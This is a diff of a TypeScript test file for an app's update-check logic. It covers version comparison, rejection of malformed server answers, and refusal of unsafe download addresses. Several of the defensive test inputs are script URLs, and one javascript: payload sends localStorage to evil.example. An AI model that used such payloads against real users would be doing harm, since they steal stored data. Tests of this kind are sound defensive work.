@@ -6,6 +6,7 @@ import type { Fault, UpdateOptions } from '../../server/app';
 import { toastTexts, withLoopbackServer } from '../../server/app_test_support';
 import { AppConstant } from '../constant/app_constant';
 import { UpdateRepository } from '../data/update_repository';
+import { AddedText } from '../generated/added_text';
 import { S } from '../generated/l10n';
 import { BasisErrorType } from '../pelio_lib/src/basis/basis_error_type';
 import { registerRootContext } from '../pelio_lib/src/current_context';
@@ -100,30 +101,65 @@ describe('UpdateViewModel.checkUpdate', () => {
     },
   );
 
-  it.each([
-    ['android', { operatingSystem: 'android' as const, androidSdkVersion: 30 }],
-    ['the web', { operatingSystem: 'linux' as const, isNative: false }],
-  ])('on %s a same build marked as new offers nothing', async (_name, device) => {
-    setNodeDevice(device);
-    const data = {
-      buildHaveNewVersion: true,
-      buildVersionNo: '1',
-      buildVersion: '1.0.0',
-      downloadURL: 'http://x/a',
-    };
-    const { result } = await check(true, undefined, { json: { code: 0, message: '', data } });
-    expect(result.hasNewVersion).toBe(false);
-    expect(dialogLayers()).toBe(0);
-    expect(toastTexts()).toEqual([S.of().updateHaveNoNewVersion]);
-  });
+  const ANDROID = { operatingSystem: 'android' as const, androidSdkVersion: 30 };
+  const IOS = { operatingSystem: 'ios' as const };
+  const WEB = { operatingSystem: 'linux' as const, isNative: false };
+  const url = 'https://dl.example.org/app.apk';
 
-  it('on a phone a newer build number without the service flag offers nothing; on the web it does', async () => {
-    const data = { buildHaveNewVersion: false, buildVersionNo: '9', buildVersion: '2.0.0' };
-    setNodeDevice({ operatingSystem: 'ios' });
-    expect((await check(false, undefined, { json: { code: 0, data } })).result.hasNewVersion).toBe(false);
-    setNodeDevice({ operatingSystem: 'linux', isNative: false });
-    const web = await check(false, undefined, { json: { code: 0, data } });
-    expect(web.result.hasNewVersion).toBe(true);
+  // The running build is "1".
+  it.each([
+    [
+      'an older build on the web',
+      WEB,
+      { buildVersionNo: '0', buildVersion: '0.9.0', downloadURL: url },
+      false,
+    ],
+    [
+      'an older build marked as new on a phone',
+      ANDROID,
+      { buildHaveNewVersion: true, buildVersionNo: '0', downloadURL: url },
+      false,
+    ],
+    [
+      'the same build marked as new on a phone',
+      ANDROID,
+      { buildHaveNewVersion: true, buildVersionNo: '1', downloadURL: url },
+      false,
+    ],
+    [
+      'the same build on the web',
+      WEB,
+      { buildHaveNewVersion: true, buildVersionNo: '1', downloadURL: url },
+      false,
+    ],
+    ['the same build with leading zeros', WEB, { buildVersionNo: '001', downloadURL: url }, false],
+    [
+      'a later build without the service flag on a phone',
+      IOS,
+      { buildHaveNewVersion: false, buildVersionNo: '9', downloadURL: url },
+      false,
+    ],
+    ['nothing but an unset flag on a phone', IOS, {}, false],
+    [
+      'a later build without the service flag on the web',
+      WEB,
+      { buildHaveNewVersion: false, buildVersionNo: '9', downloadURL: url },
+      true,
+    ],
+    [
+      'a later build marked as new on a phone',
+      ANDROID,
+      { buildHaveNewVersion: true, buildVersionNo: '2', downloadURL: url },
+      true,
+    ],
+    ['a build ten times later', WEB, { buildVersionNo: '10', downloadURL: url }, true],
+  ])('%s: update %s', async (_name, device, data, offered) => {
+    setNodeDevice(device);
+    const { result, model } = await check(true, undefined, { json: { code: 0, message: '', data } });
+    expect(result.hasNewVersion).toBe(offered);
+    expect(dialogLayers()).toBe(offered ? 1 : 0);
+    expect(toastTexts()).toEqual(offered ? [] : [S.of().updateHaveNoNewVersion]);
+    expect(model.error).toBe(false);
   });
 
   it('offers a newer build with both buttons; a tap outside closes it without opening anything', async () => {
@@ -140,6 +176,14 @@ describe('UpdateViewModel.checkUpdate', () => {
     await tapOutside();
     expect(dialogLayers()).toBe(0);
     expect(openedUrls).toEqual([]);
+  });
+
+  it('a later build without a version name is offered without an empty "V"', async () => {
+    const data = { buildVersionNo: '2', downloadURL: 'https://dl.example.org/app.apk', buildVersion: ' ' };
+    await check(false, undefined, { json: { code: 0, data } });
+    expect(dialog()?.querySelector('.pelio-alert-title')?.textContent).toBe(S.of().findNewVersion);
+    await press('alert-ensure');
+    expect(openedUrls).toEqual([`https://dl.example.org/app.apk?attname=${AppConstant.appTitle}.apk`]);
   });
 
   it('the confirm button opens the download address with the file name of the new version', async () => {
@@ -159,28 +203,70 @@ describe('UpdateViewModel.checkUpdate', () => {
     expect(openedUrls).toEqual([`${result.url}?attname=${AppConstant.appTitle}V3.0.0.apk`]);
   });
 
-  it('a service code other than 0 is silent at start', async () => {
-    const { model, result } = await check(false, { mode: 'error', code: 1216 });
-    expect(result.hasNewVersion).toBe(false);
-    expect(dialogLayers()).toBe(0);
-    expect(toastTexts()).toEqual([]);
-    expect(model.error).toBe(false);
-  });
+  const later = { buildHaveNewVersion: true, buildVersionNo: '2', buildVersion: '1.5.0' };
+  const json = (body: unknown): Fault => ({ json: body });
+  const answered = (data: unknown): Fault => json({ code: 0, message: '', data });
+  // Texts are read when a case runs: the catalog is loaded before each test.
+  const unreadable = () => AddedText.updateAnswerUnreadable;
 
   it.each([
-    ['a service code other than 0', { mode: 'error', code: 1216 } as UpdateOptions, undefined],
-    ['an error status', undefined, { status: 502 } as Fault],
-    ['an answer of the wrong type', undefined, { json: { code: 0, data: { buildVersionNo: 2 } } } as Fault],
-  ])('%s from the button shows one error toast and the error state', async (_name, update, fault) => {
-    const { model } = await check(true, update, fault);
-    expect(model.error).toBe(true);
-    expect(toastTexts()).toHaveLength(1);
-    expect(dialogLayers()).toBe(0);
-    if (update) {
-      expect(model.viewStateError?.errorType).toBe(BasisErrorType.network);
-      expect(toastTexts()).toEqual([S.of().httpErrorMessage]);
-    }
-  });
+    ['an envelope without data', json({ code: 0 }), unreadable],
+    ['data null', answered(null), unreadable],
+    ['data a list', answered([later]), unreadable],
+    ['data a text', answered('2'), unreadable],
+    ['data an empty object', answered({}), unreadable],
+    [
+      'no build number',
+      answered({ buildHaveNewVersion: true, downloadURL: 'https://dl.example.org/a' }),
+      unreadable,
+    ],
+    ['a build number that is a number', answered({ ...later, buildVersionNo: 2 }), unreadable],
+    ['a build number that is no number', answered({ ...later, buildVersionNo: 'v2' }), unreadable],
+    ['a decimal build number', answered({ ...later, buildVersionNo: '2.0' }), unreadable],
+    ['a flag that is a text', answered({ ...later, buildHaveNewVersion: 'true' }), unreadable],
+    ['a version name that is a number', answered({ ...later, buildVersion: 15 }), unreadable],
+    ['a later build without an address', answered(later), () => AddedText.updateAddressUnusable('V1.5.0')],
+    [
+      'a later build with a script address',
+      answered({ ...later, downloadURL: "javascript:fetch('https://evil.example/?'+localStorage)//" }),
+      () => AddedText.updateAddressUnusable('V1.5.0'),
+    ],
+    [
+      'a later build with a relative address and no version name',
+      answered({ ...later, buildVersion: undefined, downloadURL: '/apk/app.apk' }),
+      () => AddedText.updateAddressUnusable(''),
+    ],
+    [
+      'a service code other than 0',
+      json({ code: 1216, message: 'appKey 无效' }),
+      () => S.of().httpErrorMessage,
+    ],
+    ['an answer without a code', json({ data: later }), () => S.of().httpErrorMessage],
+    [
+      'an answer that is no JSON',
+      { body: '<html>维护中</html>', contentType: 'text/html' },
+      () => S.of().httpErrorMessage,
+    ],
+    ['status 502', { status: 502 }, () => S.of().httpServiceErrorMessage],
+    ['status 500', { status: 500 }, () => AddedText.serverStatus(500)],
+    ['a refused connection', { refuse: true }, () => S.of().httpErrorMessage],
+  ] as [string, Fault, () => string][])(
+    '%s: quiet at start, from the button one toast that says what to do',
+    async (_name, fault, text) => {
+      setNodeDevice(WEB);
+      const quiet = await check(false, undefined, fault);
+      expect(quiet.result.hasNewVersion).toBe(false);
+      expect([dialogLayers(), toastTexts(), quiet.model.error]).toEqual([0, [], false]);
+
+      const asked = await check(true);
+      expect(asked.result.hasNewVersion).toBe(false);
+      expect(dialogLayers()).toBe(0);
+      expect(toastTexts()).toEqual([text()]);
+      expect(asked.model.error).toBe(true);
+      expect(asked.model.viewStateError?.errorType).toBe(BasisErrorType.network);
+      expect(openedUrls).toEqual([]);
+    },
+  );
 
   it('shows the checking text in the loading overlay while the button check runs, and closes it', async () => {
     await server.setFault({ endpoint: 'check', delayMs: 200 });
@@ -218,9 +304,12 @@ describe('openUrl', () => {
     expect(lines.some((line) => line.startsWith('openUrlTag | e:'))).toBe(true);
   });
 
-  it('a confirmed update without a download address opens nothing and does not fail', async () => {
-    await check(false, { mode: 'newer', versionName: '1.5.0', downloadURL: null });
-    await press('alert-ensure');
+  it.each([
+    'javascript:alert(1)//',
+    'data:text/html,<script>alert(1)</script>',
+    'https://admin:secret@dl.example.org/a',
+  ])('hands no address but a web address to the platform: %j', async (address) => {
+    await expect(openUrl(address)).resolves.toBeUndefined();
     expect(openedUrls).toEqual([]);
   });
 });
